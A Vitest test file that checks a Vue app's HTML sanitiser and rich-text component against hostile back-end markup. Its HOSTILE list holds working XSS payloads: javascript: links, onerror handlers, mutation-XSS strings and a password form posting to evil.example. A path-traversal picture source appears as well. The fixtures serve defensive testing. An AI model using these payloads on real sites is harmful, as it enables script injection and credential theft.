// @vitest-environment jsdom
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import { config } from '@/config'
import { installFakePlatform } from '@/platform/testing'

/**
 * Handed to the fake runtime by reference, so it is emptied in place between tests and never
 * replaced.
 */
const moves: string[] = []
// Vitest hoists this call above the imports, but the factory runs only when '@/runtime' is first
// loaded. That is why the modules below come in through `await import`: a static import could
// reach the factory before `moves` is initialised.
vi.mock('@/runtime', async () => (await import('@/runtime/fake')).recordingRuntime(moves))
const { RICH_TAGS, sanitizeHtml } = await import('./html')
const { sanitizeNotes } = await import('@/common/libs/updateNotes')
const { fullUrl } = await import('./index')
const QoRichText = (await import('@/components/qoRichText.vue')).default

/**
 * The origin carries no trailing slash; the paths and checks below add their own.
 */
const FILES = config.fileOrigin
/** Attributes anything may keep; `loading` and `data-anchor` are the sanitiser's own. */
const ATTRS = ['href', 'src', 'alt', 'title', 'colspan', 'rowspan', 'loading', 'data-anchor']
const OWN_PICTURE = `${FILES}/files/assets/a.png`

/**
 * What any back-end HTML may turn into: only allowed tags and attributes
 * (plus the two the sanitiser sets), links only to https or allowed places,
 * pictures only from the file service. Checked on the markup and on the markup
 * parsed once more, where mutation XSS would show.
 */
function expectContained(out: string, links: 'article' | 'notes'): void {
  // The second pass sees what a browser would build from the serialised output. Parsing can move
  // or re-nest elements, so markup that looks contained once may differ after another round.
  for (const html of [out, reparse(out)]) {
    // Template content belongs to an inert document: scripts do not run and pictures do not load
    // while the result is inspected.
    const t = document.createElement('template')
    t.innerHTML = html
    for (const el of t.content.querySelectorAll('*')) {
      const tag = el.tagName.toLowerCase()
      expect(RICH_TAGS, html).toContain(tag)
      // Written out although the line above already limits the tags: that check takes its list
      // from the code under test, so adding 'style' or 'form' to RICH_TAGS would pass there and
      // fail here.
      expect(['style', 'form', 'input', 'button', 'iframe', 'svg', 'math', 'script', 'base', 'meta', 'link', 'object', 'embed']).not.toContain(tag)
      for (const a of el.getAttributeNames()) expect(ATTRS, `${tag}[${a}] in ${html}`).toContain(a)
      const href = el.getAttribute('href')
      // A missing href is fine, since that is how a refused link is left. For articles the pattern
      // allows at most one slash before "pages/", so "//evil.example/pages/auth/help" does not
      // pass as a page path.
      if (href !== null) expect(href, html).toMatch(links === 'notes' ? /^https:\/\// : /^(https:\/\/|#|\/?pages\/)/)
      const src = el.getAttribute('src')
      // The added slash ends the host name: an address that merely begins with the same characters
      // as the origin and continues with a longer host is refused.
      if (src !== null) expect(src.startsWith(FILES + '/'), html).toBe(true)
    }
  }
}
function reparse(html: string): string {
  const t = document.createElement('template')
  t.innerHTML = html
  return t.innerHTML
}

/** Payloads a back end (or someone who took it over) could send in any rich-text field. */
const HOSTILE: [string, string][] = [
  ['a full-screen link overlay', '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:99999;background:#fff">领取补贴</a>'],
  ['the app\'s own overlay classes', '<div class="van-overlay van-popup van-popup--center" id="app">遮罩</div><p class="van-toast">提示</p>'],
  ['an id that clobbers the page', '<img name="getElementById" id="app" src="assets/a.png"><form id="login-mobile"></form>'],
  ['a style sheet', '<style>.van-nav-bar{display:none}*{pointer-events:none}</style><p>正文</p>'],
  ['a remote picture', '<img src="https://tracker.example/p.gif?rider=1">'],
  ['a protocol-relative picture', '<img src="//tracker.example/p.gif">'],
  ['a plain-http picture', '<img src="http://tracker.example/p.gif">'],
  ['a picture by srcset', `<img src="${OWN_PICTURE}" srcset="https://tracker.example/p.gif 2x">`],
  ['a data: picture', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">'],
  ['a javascript: link', '<a href="javascript:alert(1)">查看</a><a href=" JaVaScRiPt:alert(1)">查看</a>'],
  ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">查看</a>'],
  ['a protocol-relative link', '<a href="//evil.example/pages/auth/help">帮助</a>'],
  ['a plain-http link', '<a href="http://evil.example/">外链</a>'],
  ['a link to account deletion', '<a href="pages/auth/logout">注销</a>'],
  ['a link to withdrawal', '<a href="/pages/auth/withdraw?amount=100">提现</a>'],
  ['a form', '<form action="https://evil.example"><input name="password"><button formaction="https://evil.example">登录</button></form>'],
  ['frames and objects', '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x"><frameset></frameset>'],
  ['SVG', '<svg><a xlink:href="javascript:alert(1)"><text>点我</text></a><foreignObject><img src="x" onerror="alert(1)"></foreignObject></svg>'],
  ['MathML', '<math><mi xlink:href="javascript:alert(1)">x</mi><maction actiontype="statusline">y</maction></math>'],
  ['mXSS through math and style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['mXSS through svg and a closing p', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['mXSS through nested forms', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
  ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['base and meta', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css">'],
  ['event handlers', '<p onclick="alert(1)" onmouseover="alert(1)">正文</p><img src="assets/a.png" onerror="alert(1)">'],
  ['a target and a ping', '<a href="https://example.com/" target="_top" ping="https://tracker.example/">外链</a>'],
]

// The platform fake is installed afresh and the recorded moves are cleared, so no test sees what
// an earlier one left.
beforeEach(() => {
  installFakePlatform()
  moves.length = 0
})

describe('hostile back-end HTML, wherever it is shown', () => {
  it.each(HOSTILE)('%s: rich text keeps only what may stay', (_n, html) => {
    expectContained(sanitizeHtml(html), 'article')
  })

  // The same payloads under the narrower link check: 'notes' makes `expectContained` refuse
  // anchors and page paths that an article may keep.
  it.each(HOSTILE)('%s: release notes keep only what may stay', (_n, html) => {
    expectContained(sanitizeNotes(html), 'notes')
  })

  // Covers the component as well as the sanitiser, by reading the HTML that is really in the page
  // after mounting.
  it.each(HOSTILE)('%s: the rich-text view draws nothing that leaves its box', (_n, html) => {
    // Attached to the body because the query below searches `document`, which does not see a
    // detached tree.
    const w = mount(QoRichText, { props: { html }, attachTo: document.body })
    expectContained(w.find('[data-test=rich-text]').element.innerHTML, 'article')
    // Searches the whole page, not just the rich-text element, so an inline style or overlay class
    // on the component's own wrapper would count too.
    expect(document.querySelectorAll('.van-overlay, .van-popup, [style], style, form, iframe, svg, math').length).toBe(0)
    // Takes the component out of the body again, so the next payload's count starts from an empty
    // page.
    w.unmount()
  })
})

describe('what rich text keeps', () => {
  // The style rows cover the quoting forms the pre-parse patterns handle: double quotes, single
  // quotes with spaces around "=", and an upper-case unquoted value. In the anchor row "part2" is
  // remembered before the id is stripped and written back as data-anchor. `#a&quot;]` decodes to
  // `#a"]`, which fails the plain-name pattern, so the link loses its href and keeps its text. A
  // refused picture is removed whole, while the text beside it stays.
  it.each([
    ['text, lists and tables', '<h3>规则</h3><ul><li>一</li></ul><table><tbody><tr><th colspan="2">费用</th></tr></tbody></table>', '<h3>规则</h3><ul><li>一</li></ul><table><tbody><tr><th colspan="2">费用</th></tr></tbody></table>'],
    ['an editor\'s inline styles and style sheet', '<p style="text-align:center"><span style = \'color:red\'>新手必读</span></p><style>\np{margin:0}\n</style><p STYLE=x>正文</p>', '<p><span>新手必读</span></p><p>正文</p>'],
    ['an https link, without its target', '<a href="https://example.com/" target="_blank">外链</a>', '<a href="https://example.com/">外链</a>'],
    ['a link to a reading page', '<a href="pages/auth/help">帮助</a><a href="/pages/index/article?id=3">说明</a>', '<a href="pages/auth/help">帮助</a><a href="/pages/index/article?id=3">说明</a>'],
    ['a link to a page an article may not open', '<a href="pages/auth/logout">注销</a>', '<a>注销</a>'],
    ['a link to a page that does not exist', '<a href="pages/auth/nothing">x</a>', '<a>x</a>'],
    ['an in-text anchor, its target named without an id', '<a href="#part2">第二节</a><h3 id="part2">二</h3>', '<a href="#part2">第二节</a><h3 data-anchor="part2">二</h3>'],
    ['an anchor that is no plain name', '<a href="#a&quot;]">x</a>', '<a>x</a>'],
    ['a stored picture, from the file service', '<img src="assets/delivery/insurance.png" alt="说明">', `<img src="${fullUrl('assets/delivery/insurance.png')}" alt="说明" loading="lazy">`],
    ['a picture on the file service', `<img src="${OWN_PICTURE}">`, `<img src="${OWN_PICTURE}" loading="lazy">`],
    ['a picture path that climbs', '<img src="../../etc/passwd">图', '图'],
    ['a remote picture', '<img src="https://cdn.example/a.png">图', '图'],
  ])('%s', (_n, html, safe) => {
    // Compares serialised strings, so attribute order counts: `loading` comes last because the
    // hook adds it after the attributes that were already there.
    expect(sanitizeHtml(html)).toBe(safe)
  })

  // A refused link keeps its text here too, and a newline stays a newline: no <br> is put in its
  // place.
  it.each([
    ['an https link', '<a href="https://example.com/n">详情</a>', '<a href="https://example.com/n">详情</a>'],
    // Stricter than articles: the notes open nothing inside the app.
    ['a page link', '<a href="pages/auth/help">帮助</a>', '<a>帮助</a>'],
    ['an anchor', '<a href="#x">跳</a>', '<a>跳</a>'],
    ['line breaks of plain text', '第一行\n第二行', '第一行\n第二行'],
  ])('release notes: %s', (_n, html, safe) => {
    expect(sanitizeNotes(html)).toBe(safe)
  })

  // Values that are not strings must give an empty string and not their text form: the object
  // would otherwise show as "[object Object]" and 42 as a number. `sanitizeHtml` returns before it
  // builds or calls the purifier.
  it.each([[undefined], [null], [42], [{ html: '<b>x</b>' }], ['']])('%o from the back end shows nothing', (v) => {
    expect(sanitizeHtml(v)).toBe('')
    expect(sanitizeNotes(v)).toBe('')
  })
})
